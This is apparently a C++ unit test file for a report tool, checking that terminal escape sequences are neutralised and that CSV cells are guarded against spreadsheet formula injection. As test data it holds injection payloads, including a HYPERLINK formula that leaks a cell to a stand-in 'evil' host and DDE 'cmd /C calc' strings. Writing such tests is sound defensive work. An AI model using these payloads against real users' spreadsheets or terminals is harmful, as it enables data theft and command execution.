// Texts of a report reach a terminal or a spreadsheet program only in a form neither obeys.

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "AnsiCodePage.h"
#include "ReportFolder.h"
#include "TextForms.h"

namespace {

// A control character other than the line ends of the output itself.
bool HasControl(const std::string& text) {
    for (const unsigned char c : text) {
        if (c == '\n' || c == '\r') continue;
        if (c < 0x20 || c == 0x7F) return true;
    }
    return false;
}

TEST(SafeText, ControlCharactersOfAReportNeverReachTheTerminalRaw) {
    TAnsiCodePageOverride codePage(1252);
    TempFolder folder;
    const std::string escapes = "&#x1B;]0;owned&#x07;&#x1B;[2J";
    const std::string document = SystemMadeReport();
    const std::string hostileRid = folder.Write(
        "rid.xml", std::string(document).replace(document.find("3FA9C"), 5, escapes));
    const std::string hostileValues =
        folder.Write("values.xml", ReportDocument("0BAD0", "a\x1B[2Jb\x07\x81" "c", "", fdtInfo, 0,
                                                  {{"SysVer", {"OSVersion=\x1B]0;x\x07"}}}));
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"check", hostileRid}, {"format", hostileRid},
          {"html", hostileRid}, {"summary", hostileRid, hostileValues},
          {"summary", "--format", "csv", hostileRid, hostileValues}}) {
        SCOPED_TRACE(args[0] + " " + args[1]);
        const CliResult r = RunCommand(args);
        EXPECT_FALSE(HasControl(r.err)) << r.err;
        EXPECT_FALSE(HasControl(r.out)) << r.out;
    }
    const CliResult table = RunCommand({"summary", hostileValues});
    EXPECT_EQ(table.code, 0) << table.err;
    EXPECT_NE(table.out.find("a\\x1B[2Jb\\x07\\u0081c"), std::string::npos) << table.out;
    const CliResult csv = RunCommand({"summary", "--format", "csv", hostileValues});
    EXPECT_NE(csv.out.find(",a\\x1B[2Jb\\x07\\u0081c,"), std::string::npos) << csv.out;
    EXPECT_NE(csv.out.find(",\\x1B]0;x\\x07,"), std::string::npos) << csv.out;
    // JSON carries the texts exactly, its control characters escaped as JSON does.
    const CliResult json = RunCommand({"summary", "--format", "json", hostileValues});
    EXPECT_FALSE(HasControl(json.out));
    EXPECT_EQ(nlohmann::json::parse(json.out)[0]["subject"], std::string("a\x1B[2Jb\x07\u0081c"));
}

TEST(SafeText, CsvCellsThatASpreadsheetWouldRunAsAFormulaStartWithAnApostrophe) {
    struct Case {
        std::string subject;
        std::string cell;
    } cases[] = {
        {"=HYPERLINK(\"http://evil/?x=\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil/?x=\"\"&A1,\"\"click\"\")\""},
        {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"a=1", "a=1"},
        {"", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.subject);
        EXPECT_EQ(CsvField(c.subject), c.cell);
        TempFolder folder;
        const std::string file =
            folder.Write("r.xml", ReportDocument("0A0A0", c.subject, "", fdtInfo, 0, {}));
        const CliResult csv = RunCommand({"summary", "--format", "csv", file});
        EXPECT_NE(csv.out.find(",fdtInfo,," + c.cell + ","), std::string::npos) << csv.out;
    }
}

}  // namespace
